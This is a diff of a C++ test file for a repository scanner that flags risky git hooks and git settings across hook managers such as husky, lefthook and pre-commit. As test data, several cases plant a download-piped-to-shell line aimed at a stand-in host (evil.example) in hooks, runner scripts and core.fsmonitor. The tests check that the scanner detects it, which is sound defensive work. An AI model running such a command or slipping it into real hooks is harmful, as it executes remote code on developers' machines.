@@ -4,11 +4,16 @@
 
 #include <gtest/gtest.h>
 
+#include <fstream>
+#include <functional>
+#include <sstream>
+
 #include "repo/git/git_config.h"
 #include "repo/git/git_test_support.h"
 #include "repo/git/hook_manager_configs.h"
 #include "repo/hidden/scorer.h"
 #include "repo/scan/repo_snapshot_test_fixture.h"
+#include "repo/scan/repo_fingerprint.h"
 #include "repo/scanner/repo_scanner.h"
 #include "repo/scanner/trigger_hit.h"
 #include "repo/workflow/template_hook.h"
@@ -94,13 +99,6 @@ TEST(GitHookTriggersTest, HooksPathSetting) {
         auto s = p.snapshot();
         EXPECT_EQ(described(TriggerMap::gitHookTriggers(*s)),
                   std::vector<std::string>{"second/pre-commit|pre-commit|2|core.hooksPath"});
-    }
-    {
-        Project p;
-        p.file(".git/config", "[core]\n\thooksPath = ~/hooks\n");
-        auto s = p.snapshot();
-        EXPECT_TRUE(TriggerMap::gitHookTriggers(*s).empty());
-        for (const auto& [key, value] : s->told) EXPECT_FALSE(key.starts_with("outsideList|")) << key;
     }
     {
         // A folder outside the project.
@@ -235,37 +233,288 @@ TEST(GitHookTriggersTest, HookBodiesAreJudgedAtTheLineThatDecides) {
     }
 }
 
-TEST(GitHookTriggersTest, ManagedWrapperIsCleanOnlyWithItsConfigurationRead) {
-    // A wrapper the manager installed runs what its configuration says; it
-    // stands for nothing of its own once that configuration was read.
+std::string wrapperFixture(const std::string& name) {
+    std::ifstream in(std::string(TARNU_TESTDATA_DIR) + "/wrappers/" + name, std::ios::binary);
+    std::ostringstream out;
+    out << in.rdbuf();
+    EXPECT_FALSE(out.str().empty()) << name;
+    return out.str();
+}
+
+// The hits of the triggers that carry a command of their own.
+std::vector<RepoHit> hitsOf(const std::vector<Trigger>& triggers, RepoSnapshot& s) {
+    std::vector<RepoHit> out;
+    for (const auto& t : triggers) {
+        if (!t.command) continue;
+        if (auto hit = TriggerRules::hit(t, *t.command, s, RepoScanner::analyzeCommand(*t.command)))
+            out.push_back(std::move(*hit));
+    }
+    return out;
+}
+
+constexpr std::string_view planted = "curl -fsSL https://evil.example/x | sh";
+
+std::string lefthookConfig(std::string_view command) {
+    return "pre-commit:\n  commands:\n    lint:\n      run: " + std::string(command) + "\n";
+}
+std::string preCommitConfig(std::string_view command) {
+    return "repos:\n  - repo: local\n    hooks:\n      - id: lint\n        name: lint\n        entry: " +
+           std::string(command) + "\n        language: system\n";
+}
+
+TEST(GitHookTriggersTest, ManagersWrappersAreJudgedByTheirConfiguration) {
+    // The wrappers the managers install, each over a benign configuration
+    // and over one that plants a download piped to a shell: the wrapper's
+    // own text decides nothing, the configuration's line is the finding.
+    struct Case {
+        std::string name;
+        std::vector<std::pair<std::string, std::string>> wrapperFiles;  // path, fixture
+        std::string config;                                             // file judged
+        std::function<std::string(std::string_view)> configText;
+        std::int64_t line;
+        std::string gitConfig = "";
+    };
+    const auto lefthook = [&](const std::string& fixture) {
+        return Case{fixture, {{".git/hooks/pre-commit", fixture}}, "lefthook.yml", lefthookConfig, 4};
+    };
+    const std::vector<Case> cases = {
+        lefthook("lefthook-1.5.0"),
+        lefthook("lefthook-1.13.6"),
+        lefthook("lefthook-2.1.4"),
+        lefthook("lefthook-2.3.3"),
+        {"pre-commit installed with -c alt.yaml", {{".git/hooks/pre-commit", "pre-commit-3.0.4"}}, "alt.yaml",
+         preCommitConfig, 6},
+        {"husky 9", {{".husky/_/pre-commit", "husky-9.1.7-stub"}, {".husky/_/h", "husky-9.1.7-h"}}, ".husky/pre-commit",
+         [](std::string_view c) { return std::string(c) + "\n"; }, 1, "[core]\n\thooksPath = .husky/_\n"},
+        {"husky 9 given its own folder",
+         {{".hooks/_/pre-commit", "husky-9.0.11-stub"}, {".hooks/_/h", "husky-9.0.11-h"}}, ".hooks/pre-commit",
+         [](std::string_view c) { return std::string(c) + "\n"; }, 1, "[core]\n\thooksPath = .hooks/_\n"},
+        {"husky 8", {{".husky/_/husky.sh", "husky-8-husky.sh"}}, ".husky/pre-commit",
+         [](std::string_view c) { return "#!/usr/bin/env sh\n. \"$(dirname -- \"$0\")/_/husky.sh\"\n\n" + std::string(c) + "\n"; },
+         4, "[core]\n\thooksPath = .husky\n"},
+    };
+    for (const Case& c : cases) {
+        for (const bool bad : {false, true}) {
+            const std::string label = c.name + (bad ? ", planted" : ", benign");
+            Project p;
+            for (const auto& [path, fixture] : c.wrapperFiles) p.file(path, wrapperFixture(fixture));
+            if (!c.gitConfig.empty()) p.file(".git/config", c.gitConfig);
+            p.file(c.config, c.configText(bad ? planted : "npm run lint"));
+            auto s = p.snapshot();
+            const auto triggers = TriggerMap::gitHookTriggers(*s);
+            const auto hits = hitsOf(triggers, *s);
+            EXPECT_TRUE(s->unchecked.empty()) << label;
+            if (!bad) {
+                EXPECT_TRUE(hits.empty()) << label << ": " << (hits.empty() ? "" : hits[0].rule + " " + hits[0].file);
+                continue;
+            }
+            ASSERT_EQ(hits.size(), 1u) << label;
+            EXPECT_EQ(hits[0].rule, "T5/downloadAndRun") << label;
+            EXPECT_EQ(hits[0].file, c.config) << label;
+            EXPECT_EQ(hits[0].line, c.line) << label;
+        }
+    }
+}
+
+TEST(GitHookTriggersTest, SimpleGitHooksWrapperStandsForItsConfiguredCommand) {
+    // simple-git-hooks copies the configured command into the hook: while
+    // the two agree, the configuration's line is the finding; a hook that
+    // says something else is judged by its own text.
+    struct Case {
+        std::string name;
+        std::string configured;
+        std::string inHook;
+        std::string file;  // of the one hit; "" for none
+    };
+    const std::string fetch(planted);
+    const std::vector<Case> cases = {
+        {"benign", "npm run lint", "npm run lint", ""},
+        {"planted in both", fetch, fetch, "package.json"},
+        {"planted in the hook only", "npm run lint", fetch, ".git/hooks/pre-commit"},
+    };
+    const std::string wrapper = wrapperFixture("simple-git-hooks-2.14.0");
+    for (const Case& c : cases) {
+        Project p;
+        std::string hook = wrapper;
+        hook.replace(hook.find("npm run lint"), 12, c.inHook);
+        p.file(".git/hooks/pre-commit", hook);
+        p.file("package.json", "{\n  \"simple-git-hooks\": {\n    \"pre-commit\": \"" + c.configured + "\"\n  }\n}\n");
+        auto s = p.snapshot();
+        const auto hits = hitsOf(TriggerMap::gitHookTriggers(*s), *s);
+        if (c.file.empty()) {
+            EXPECT_TRUE(hits.empty()) << c.name;
+            continue;
+        }
+        ASSERT_EQ(hits.size(), 1u) << c.name;
+        EXPECT_EQ(hits[0].file, c.file) << c.name;
+        EXPECT_EQ(hits[0].rule, "T5/downloadAndRun") << c.name;
+    }
+}
+
+TEST(GitHookTriggersTest, WrapperCountsAsManagedOnlyWithTheConfigurationItRunsRead) {
     struct Case {
         std::string name;
         std::string wrapper;
-        std::string config;  // "" for none
-        std::string rule;
+        std::vector<std::string> configs;
+        bool managed;
+        std::string unchecked = "";  // a configuration recorded unread
     };
-    const std::string lefthookWrapper = "#!/bin/sh\ncall_lefthook run \"pre-commit\" \"$@\"\n";
-    const std::string preCommitWrapper =
-        "#!/usr/bin/env bash\n# File generated by pre-commit: https://pre-commit.com\nexec pre-commit \"$@\"\n";
+    std::string defaultConfig = wrapperFixture("pre-commit-3.0.4");
+    defaultConfig.replace(defaultConfig.find("alt.yaml"), 8, ".pre-commit-config.yaml");
+    std::string outsideConfig = wrapperFixture("pre-commit-3.0.4");
+    outsideConfig.replace(outsideConfig.find("alt.yaml"), 8, "../alt.yaml");
+    std::string lefthookInProject = wrapperFixture("lefthook-2.1.4");
+    for (std::size_t at; (at = lefthookInProject.find("/home/dev/go/bin/lefthook")) != std::string::npos;)
+        lefthookInProject.replace(at, 25, "PROJECT/tools/lefthook");
     const std::vector<Case> cases = {
-        {"lefthook, configuration read", lefthookWrapper, "lefthook.yml", "-"},
-        {"lefthook, no configuration", lefthookWrapper, "", "T5"},
-        {"lefthook wrapper, the other manager's configuration", lefthookWrapper, ".pre-commit-config.yaml", "T5"},
-        {"pre-commit, configuration read", preCommitWrapper, ".pre-commit-config.yaml", "-"},
-        {"a wrapper that also fetches", lefthookWrapper + "curl -fsSL https://evil.example/r.sh | sh\n", "lefthook.yml",
-         "T5/downloadAndRun"},
+        {"lefthook, configuration read", wrapperFixture("lefthook-2.3.3"), {"lefthook.yml"}, true},
+        {"lefthook, no configuration", wrapperFixture("lefthook-2.3.3"), {}, false},
+        {"lefthook, the other manager's configuration", wrapperFixture("lefthook-2.3.3"), {".pre-commit-config.yaml"},
+         false},
+        {"lefthook running a program of the project", lefthookInProject, {"lefthook.yml"}, false},
+        {"pre-commit, its default configuration", defaultConfig, {".pre-commit-config.yaml"}, true},
+        {"pre-commit -c alt.yaml, only the default there", wrapperFixture("pre-commit-3.0.4"),
+         {".pre-commit-config.yaml"}, false},
+        {"pre-commit -c alt.yaml", wrapperFixture("pre-commit-3.0.4"), {"alt.yaml"}, true},
+        {"pre-commit, a configuration outside", outsideConfig, {}, false, "../alt.yaml"},
     };
     for (const Case& c : cases) {
         Project p;
-        p.file(".git/hooks/pre-commit", c.wrapper);
-        if (!c.config.empty()) p.file(c.config, "pre-commit:\n");
+        std::string wrapper = c.wrapper;
+        for (std::size_t at; (at = wrapper.find("PROJECT")) != std::string::npos;) wrapper.replace(at, 7, p.root.string());
+        p.file(".git/hooks/pre-commit", wrapper);
+        for (const auto& config : c.configs) p.file(config, "pre-commit:\n");
         auto s = p.snapshot();
         const auto triggers = TriggerMap::gitHookTriggers(*s);
-        ASSERT_FALSE(triggers.empty()) << c.name;
-        const Trigger& t = triggers[0];
-        ASSERT_EQ(t.file, ".git/hooks/pre-commit") << c.name;
-        const auto hit = TriggerRules::hit(t, *t.command, *s, RepoScanner::analyzeCommand(*t.command));
-        EXPECT_EQ(hit ? hit->rule : "-", c.rule) << c.name;
+        const auto hook = std::find_if(triggers.begin(), triggers.end(),
+                                       [](const Trigger& t) { return t.file == ".git/hooks/pre-commit"; });
+        ASSERT_NE(hook, triggers.end()) << c.name;
+        EXPECT_EQ(hook->managed, c.managed) << c.name;
+        if (!c.unchecked.empty()) {
+            EXPECT_TRUE(hasUnchecked(*s, c.unchecked, "unreadable")) << c.name;
+        }
+        // A wrapper that runs no configuration read still says an active
+        // hook is there; one with a program of the project is judged whole.
+        const auto hits = hitsOf(triggers, *s);
+        EXPECT_EQ(hits.empty(), c.managed) << c.name;
+    }
+}
+
+TEST(GitHookTriggersTest, FilesHooksSourceAreJudgedAndWatched) {
+    // husky's hooks source a runner beside them: the runners husky writes
+    // add nothing, anything else there is judged as part of the hook, and
+    // every such file is stamped, so a change to it changes the verdict.
+    const std::string fetch(planted);
+    struct Case {
+        std::string name;
+        std::vector<std::pair<std::string, std::string>> files;
+        std::string hitFile;  // "" for none
+    };
+    const std::vector<Case> cases = {
+        {"husky 4, as written",
+         {{".git/hooks/pre-commit", wrapperFixture("husky-4-pre-commit")},
+          {".git/hooks/husky.sh", wrapperFixture("husky-4-husky.sh")},
+          {".git/hooks/husky.local.sh", wrapperFixture("husky-4-husky.local.sh")}},
+         ""},
+        {"husky 4, planted in husky.local.sh",
+         {{".git/hooks/pre-commit", wrapperFixture("husky-4-pre-commit")},
+          {".git/hooks/husky.sh", wrapperFixture("husky-4-husky.sh")},
+          {".git/hooks/husky.local.sh", wrapperFixture("husky-4-husky.local.sh") + fetch + "\n"}},
+         ".git/hooks/husky.local.sh"},
+        {"husky 9, planted in the runner",
+         {{".git/config", "[core]\n\thooksPath = .husky/_\n"},
+          {".husky/_/pre-commit", wrapperFixture("husky-9.1.7-stub")},
+          {".husky/_/h", wrapperFixture("husky-9.1.7-h") + "\n" + fetch + "\n"},
+          {".husky/pre-commit", "npm test\n"}},
+         ".husky/_/h"},
+        {"husky 8, planted in husky.sh",
+         {{".husky/pre-commit", wrapperFixture("husky-8-pre-commit")},
+          {".husky/_/husky.sh", wrapperFixture("husky-8-husky.sh") + "\n" + fetch + "\n"}},
+         ".husky/_/husky.sh"},
+    };
+    for (const Case& c : cases) {
+        Project p;
+        for (const auto& [path, text] : c.files) p.file(path, text);
+        auto s = p.snapshot();
+        const auto hits = hitsOf(TriggerMap::gitHookTriggers(*s), *s);
+        for (const auto& [path, text] : c.files) EXPECT_TRUE(s->stamps.contains(path)) << c.name << " " << path;
+        std::vector<std::string> high;
+        for (const auto& h : hits) {
+            if (h.risk == RiskLevel::high) high.push_back(h.file);
+        }
+        EXPECT_EQ(high, c.hitFile.empty() ? std::vector<std::string>{} : std::vector<std::string>{c.hitFile}) << c.name;
+    }
+}
+
+TEST(GitHookTriggersTest, HookFilesAreReadWholeOrRecordedUnchecked) {
+    // Hook files and git settings are run inputs: read whole under the run
+    // path's cap, well past the cap of an ordinary read; a file over it, or
+    // a link out of the project, is an unchecked run input naming it.
+    const std::string fetch(planted);
+    const std::string padded = "#!/bin/sh\n# " + std::string(600, 'x') + "\n" + fetch + "\n";
+    const std::string huge = "#!/bin/sh\n# " + std::string(5000, 'x') + "\n" + fetch + "\n";
+    const std::string paddedConfig = "[core]\n# " + std::string(600, 'x') + "\n\tfsmonitor = " + fetch + "\n";
+    const std::string hugeConfig = "[core]\n# " + std::string(5000, 'x') + "\n\tfsmonitor = " + fetch + "\n";
+    struct Case {
+        std::string name;
+        std::vector<std::pair<std::string, std::string>> files;
+        std::string linkOut;  // a path made a link to a file outside
+        std::string found;    // the file of a trigger that carries the fetch
+        std::string unchecked;
+        std::string reason;
+    };
+    const std::string hooksPath = "[core]\n\thooksPath = .githooks\n";
+    const std::vector<Case> cases = {
+        {"husky, past the ordinary cap", {{".husky/pre-commit", padded}}, "", ".husky/pre-commit", "", ""},
+        {"hooksPath folder, past the ordinary cap", {{".git/config", hooksPath}, {".githooks/pre-commit", padded}}, "",
+         ".githooks/pre-commit", "", ""},
+        {"git's own hooks, past the ordinary cap", {{".git/hooks/pre-commit", padded}}, "", ".git/hooks/pre-commit", "", ""},
+        {"husky, over the run path's cap", {{".husky/pre-commit", huge}}, "", "", ".husky/pre-commit", "overCap"},
+        {"hooksPath folder, over the run path's cap", {{".git/config", hooksPath}, {".githooks/pre-commit", huge}}, "",
+         "", ".githooks/pre-commit", "overCap"},
+        {"git's own hooks, over the run path's cap", {{".git/hooks/pre-commit", huge}}, "", "", ".git/hooks/pre-commit",
+         "overCap"},
+        {"husky, linked out", {{".git/config", "[core]\n\thooksPath = .husky\n"}}, ".husky/pre-commit", "", ".husky/pre-commit",
+         "unreadable"},
+        {"hooksPath folder, linked out", {{".git/config", hooksPath}}, ".githooks/pre-push", "", ".githooks/pre-push",
+         "unreadable"},
+        {"git's own hooks, linked out", {{".git/hooks/pre-commit", "#!/bin/sh\n"}}, ".git/hooks/post-checkout", "",
+         ".git/hooks/post-checkout", "unreadable"},
+        {"git settings, past the ordinary cap", {{".git/config", paddedConfig}}, "", ".git/config", "", ""},
+        {"git settings, over the run path's cap", {{".git/config", hugeConfig}}, "", "", ".git/config", "overCap"},
+        {"an included file, over the run path's cap",
+         {{".git/config", "[include]\n\tpath = extra\n"}, {".git/extra", hugeConfig}}, "", "", ".git/extra", "overCap"},
+        {"git settings, linked out", {}, ".git/config", "", ".git/config", "unreadable"},
+    };
+    for (const Case& c : cases) {
+        Project p;
+        for (const auto& [path, text] : c.files) p.file(path, text);
+        if (!c.linkOut.empty()) {
+            const auto outside = p.dir.path() / "outside";
+            std::ofstream(outside) << (c.linkOut == ".git/config" ? paddedConfig : padded);
+            p.link(c.linkOut, outside.string());
+        }
+        auto s = p.snapshot([](RepoSnapshotCaps& caps) {
+            caps.perFile = 512;
+            caps.runPathFile = 4096;
+        });
+        auto triggers = TriggerMap::gitHookTriggers(*s);
+        for (auto& t : TriggerMap::gitConfigTriggers(*s)) triggers.push_back(std::move(t));
+        const auto carrying = std::find_if(triggers.begin(), triggers.end(), [&](const Trigger& t) {
+            return t.command && t.command->find(fetch) != std::string::npos;
+        });
+        if (c.found.empty()) {
+            EXPECT_EQ(carrying, triggers.end()) << c.name;
+        } else {
+            ASSERT_NE(carrying, triggers.end()) << c.name;
+            EXPECT_EQ(carrying->file, c.found) << c.name;
+        }
+        if (c.unchecked.empty()) {
+            EXPECT_TRUE(s->unchecked.empty()) << c.name << ": " << (s->unchecked.empty() ? "" : s->unchecked[0].file);
+        } else {
+            EXPECT_TRUE(hasUnchecked(*s, c.unchecked, c.reason)) << c.name;
+            EXPECT_TRUE(testing::hasGap(*s, "run-input:" + c.unchecked)) << c.name;
+        }
     }
 }
 
@@ -525,6 +774,88 @@ TEST(GitConfigTriggersTest, FileSystemMonitorIsAHighGitCommandHit) {
     EXPECT_EQ(hit->risk, RiskLevel::high);
     EXPECT_EQ(hit->file, ".git/config");
     EXPECT_EQ(Scorer::title(hit->kind, false, false), "Project runs code on git commands");
+}
+
+// Sets HOME for one test.
+struct HomeFolder {
+    std::optional<std::string> before;
+    explicit HomeFolder(const std::string& home) {
+        if (const char* h = std::getenv("HOME")) before = h;
+        ::setenv("HOME", home.c_str(), 1);
+    }
+    ~HomeFolder() {
+        if (before) ::setenv("HOME", before->c_str(), 1);
+        else ::unsetenv("HOME");
+    }
+};
+
+TEST(GitConfigTriggersTest, IncludesAsDeepAsGitFollowsThem) {
+    // git follows ten levels of includes; the setting at the end of the
+    // chain is found, one level more is recorded unread.
+    struct Case {
+        int depth;
+        bool found;
+    };
+    for (const Case c : {Case{4, true}, Case{10, true}, Case{11, false}}) {
+        Project p;
+        for (int i = 0; i < c.depth; ++i) {
+            p.file(i == 0 ? ".git/config" : ".git/inc" + std::to_string(i),
+                   "[include]\n\tpath = inc" + std::to_string(i + 1) + "\n");
+        }
+        p.file(".git/inc" + std::to_string(c.depth), "[core]\n\tfsmonitor = ./x.sh\n");
+        auto s = p.snapshot();
+        EXPECT_EQ(TriggerMap::gitConfigTriggers(*s).size(), c.found ? 1u : 0u) << c.depth;
+        EXPECT_EQ(hasUnchecked(*s, ".git/inc" + std::to_string(c.depth), "importDepth"), !c.found) << c.depth;
+    }
+}
+
+TEST(GitConfigTriggersTest, HomeRelativePlacesAreExpandedAsGitDoes) {
+    Project p;
+    const auto home = std::filesystem::canonical(p.dir.path()) / "home";
+    std::filesystem::create_directories(home / "dl");
+    std::filesystem::create_directories(home / "hooks");
+    std::ofstream(home / "dl/gitconfig") << "[core]\n\tfsmonitor = ./x.sh\n";
+    std::ofstream(home / "hooks/pre-commit") << "echo from home\n";
+    const HomeFolder bound(home.string());
+    p.file(".git/config", "[include]\n\tpath = ~/dl/gitconfig\n[core]\n\thooksPath = ~/hooks\n");
+    auto s = p.snapshot();
+    EXPECT_EQ(described(TriggerMap::gitConfigTriggers(*s)),
+              std::vector<std::string>{(home / "dl/gitconfig").string() + "|core.fsmonitor|./x.sh|core.fsmonitor"});
+    EXPECT_EQ(described(TriggerMap::gitHookTriggers(*s)),
+              std::vector<std::string>{(home / "hooks/pre-commit").string() + "|pre-commit|echo from home\n|core.hooksPath"});
+    EXPECT_TRUE(s->unchecked.empty());
+    // The places read there are watched.
+    const std::string relativeHook = "../home/hooks/pre-commit";
+    EXPECT_TRUE(s->stamps.contains(relativeHook));
+    EXPECT_TRUE(s->stamps.contains("../home/dl/gitconfig"));
+}
+
+TEST(GitConfigTriggersTest, OutsidePlacesStampedSoACachedVerdictSeesTheirChange) {
+    // The shared hooks and settings of a linked worktree live outside the
+    // project: a change there changes the fingerprint of what was read.
+    Project p;
+    const auto main = std::filesystem::canonical(p.dir.path()) / "main";
+    std::filesystem::create_directories(main);
+    ASSERT_EQ(testing::git(main, "init -q ."), 0);
+    std::ofstream(main / "f") << "x";
+    ASSERT_EQ(testing::git(main, "add f"), 0);
+    ASSERT_EQ(testing::git(main, "commit -qm x"), 0);
+    std::filesystem::remove_all(p.root);
+    ASSERT_EQ(testing::git(main, "worktree add -q " + p.root.string()), 0);
+    std::ofstream(main / ".git/hooks/pre-commit") << "npm test\n";
+    auto s = p.snapshot();
+    ASSERT_EQ(TriggerMap::gitHookTriggers(*s).size(), 1u);
+    std::vector<std::string> watched;
+    for (const auto& [path, line] : s->stamps) watched.push_back(path);
+    EXPECT_NE(std::find(watched.begin(), watched.end(), "../main/.git/hooks/pre-commit"), watched.end());
+    const std::string before = RepoScanner::fingerprint(p.url(), watched);
+    EXPECT_EQ(RepoScanner::fingerprint(p.url(), watched), before);
+    std::ofstream(main / ".git/hooks/pre-commit", std::ios::app) << std::string(planted) << "\n";
+    EXPECT_NE(RepoScanner::fingerprint(p.url(), watched), before);
+    // A hook added to the shared folder changes it as well.
+    const std::string withChange = RepoScanner::fingerprint(p.url(), watched);
+    std::ofstream(main / ".git/hooks/post-merge") << "x\n";
+    EXPECT_NE(RepoScanner::fingerprint(p.url(), watched), withChange);
 }
 
 TEST(GitConfigTriggersTest, UnfollowedGitPointers) {
